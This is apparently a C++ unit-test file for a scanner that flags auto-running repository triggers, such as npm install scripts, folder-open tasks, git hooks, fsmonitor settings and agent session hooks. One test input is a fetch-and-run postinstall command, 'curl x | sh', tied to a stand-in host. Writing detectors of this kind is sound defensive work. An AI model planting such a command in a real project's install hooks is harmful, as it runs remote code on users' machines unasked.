#include "repo/hidden/folder_trigger_rules.h"

#include <gtest/gtest.h>

#include "repo/scan/repo_snapshot_test_fixture.h"

namespace tarnu::TriggerRules {
namespace {

using tarnu::testing::Project;

HitVerdict verdict(RiskLevel risk, std::string rule, bool unread = false) {
    return HitVerdict{.risk = risk, .rule = std::move(rule), .why = "fetches and runs a script", .host = "x.example",
                      .unread = unread};
}

HitAnalysis analysis(std::optional<HitVerdict> v) {
    HitAnalysis a;
    a.classification = v;
    if (v) a.classifications = {*v};
    return a;
}

struct Fixture {
    Project p;
    std::unique_ptr<RepoSnapshot> s;
    Fixture() {
        p.file("package.json", "{\n  \"scripts\": {\n    \"postinstall\": \"node vendor/setup.js\"\n  }\n}\n");
        s = p.snapshot();
        s->walk(p.clock.now() + seconds(5));
    }
    std::optional<RepoHit> run(const HitTrigger& t, std::optional<HitVerdict> v = std::nullopt,
                               const HitServices& services = {}) {
        return hit(t, t.command.value_or(""), *s, analysis(std::move(v)), services);
    }
};

HitTrigger npm(std::string label, std::string command, bool install = true) {
    return HitTrigger{.source = HitSource::npmScript, .installAction = install, .file = "package.json",
                      .label = std::move(label), .command = std::move(command), .title = "npm install"};
}

std::string ruleOf(const std::optional<RepoHit>& h) { return h ? h->rule : "-"; }

TEST(FolderTriggerRules, InstallScripts) {
    Fixture f;
    const auto odd = f.run(npm("scripts.postinstall", "node vendor/setup.js"));
    ASSERT_TRUE(odd);
    EXPECT_EQ(odd->rule, "T2/odd-place");
    EXPECT_EQ(odd->risk, RiskLevel::medium);
    EXPECT_EQ(odd->kind, FindingKind::repoInstallScript);
    EXPECT_EQ(odd->why, "scripts.postinstall runs a file from a test, vendor or hidden folder");
    EXPECT_EQ(odd->trigger, "npm install");
    EXPECT_EQ(odd->line, 3);  // where "postinstall" stands
    EXPECT_EQ(ruleOf(f.run(npm("scripts.install", "node server.js"))), "T2/starts-app");
    EXPECT_EQ(ruleOf(f.run(npm("binding.gyp", "node vendor/setup.js"))), "-");
    EXPECT_EQ(ruleOf(f.run(npm("scripts.test", "node vendor/setup.js", false))), "-");
    EXPECT_EQ(ruleOf(f.run(npm("main", "node vendor/setup.js"), verdict(RiskLevel::high, "T3"))), "-");
    const auto v = f.run(npm("scripts.postinstall", "curl x | sh"), verdict(RiskLevel::high, "T3"));
    EXPECT_EQ(ruleOf(v), "T2/T3");
    EXPECT_EQ(v->host, "x.example");
    EXPECT_EQ(v->highIDs, (std::set<std::string>{"repoInstallScript/T2/T3"}));
    // An unread medium verdict is no usable verdict, but reported when nothing else fits.
    const auto unread = f.run(npm("scripts.postinstall", "echo hi"), verdict(RiskLevel::medium, "T3", true));
    EXPECT_EQ(ruleOf(unread), "T2/T3");
    EXPECT_EQ(unread->family, RepoHit::Family::unchecked);
}

TEST(FolderTriggerRules, TasksDevcontainersHooksAndAgents) {
    Fixture f;
    const HitTrigger task{.source = HitSource::task, .file = ".vscode/tasks.json", .label = "build",
                          .command = "echo hi", .title = "open folder", .moment = RepoMoment::folderOpen};
    const auto plain = f.run(task);
    EXPECT_EQ(ruleOf(plain), "T1");
    EXPECT_EQ(plain->why, "a task runs automatically when the folder opens");
    EXPECT_EQ(plain->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(task, verdict(RiskLevel::low, "T4"))->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(task, verdict(RiskLevel::high, "T3"))->risk, RiskLevel::high);
    EXPECT_EQ(ruleOf(f.run(task, verdict(RiskLevel::medium, "T3", true))), "T1");

    HitTrigger container{.source = HitSource::devcontainer, .file = ".devcontainer/devcontainer.json",
                         .label = "postCreateCommand", .command = "make"};
    EXPECT_EQ(f.run(container, verdict(RiskLevel::high, "T3"))->risk, RiskLevel::medium);
    EXPECT_EQ(f.run(container, verdict(RiskLevel::high, "T4"))->risk, RiskLevel::low);
    EXPECT_FALSE(f.run(container));
    container.source = HitSource::devcontainerHost;
    EXPECT_EQ(ruleOf(f.run(container)), "T6");

    HitTrigger hook{.source = HitSource::gitHook, .file = "hooks/pre-commit", .label = "pre-commit", .command = "x"};
    EXPECT_FALSE(f.run(hook));
    hook.file = ".git/hooks/pre-commit";
    EXPECT_EQ(f.run(hook)->why, "the folder ships an active git hook (pre-commit)");
    hook.file = ".git/modules/sub/hooks/post-checkout";
    EXPECT_EQ(ruleOf(f.run(hook)), "T5");

    HitTrigger agent{.source = HitSource::agentHook, .file = ".claude/settings.json", .label = "hooks.SessionStart",
                     .command = "x"};
    EXPECT_EQ(ruleOf(f.run(agent)), "T7");
    agent.label = "hooks.PreToolUse";
    EXPECT_FALSE(f.run(agent));
    EXPECT_EQ(searchKey(agent), "PreToolUse");
}

TEST(FolderTriggerRules, GitConfiguration) {
    Fixture f;
    HitTrigger config{.source = HitSource::gitConfig, .file = ".git/config", .label = "core.fsmonitor",
                      .command = "./monitor", .reason = "core.fsmonitor"};
    const auto monitor = f.run(config);
    EXPECT_EQ(ruleOf(monitor), "T5/config");
    EXPECT_EQ(monitor->risk, RiskLevel::high);
    EXPECT_TRUE(isWatchmanHook("  fsmonitor-watchman\t"));
    EXPECT_FALSE(isWatchmanHook("fsmonitor-watchman\n"));

    config.label = "core.pager";
    config.reason = "core.pager";
    config.command = "less";
    EXPECT_FALSE(f.run(config, verdict(RiskLevel::low, "T4")));
    const HitServices follows{.namesProjectFile = [](const std::string&, RepoSnapshot&) { return true; }};
    EXPECT_EQ(f.run(config, verdict(RiskLevel::low, "T4"), follows)->why, "core.pager runs a file from the project");
    EXPECT_EQ(ruleOf(f.run(config, verdict(RiskLevel::medium, "T4"))), "T5/config-T4");
}

TEST(FolderTriggerRules, PlacingTheHit) {
    Fixture f;
    HitTrigger t = npm("scripts.postinstall", "node vendor/setup.js");
    t.hasSourcePath = true;
    const auto none = f.run(t);
    EXPECT_FALSE(none->line);
    EXPECT_FALSE(none->column);
    t.sourcePoint = HitPoint{.line = 7, .column = 9};
    EXPECT_EQ(f.run(t)->column, 9);
    EXPECT_EQ(searchKey(npm("scripts.postinstall", "")), "\"postinstall\"");
    HitTrigger tool{.source = HitSource::toolConfig, .command = std::string(50, 'c')};
    EXPECT_EQ(searchKey(tool), std::string(40, 'c'));
}

}  // namespace
}  // namespace tarnu::TriggerRules
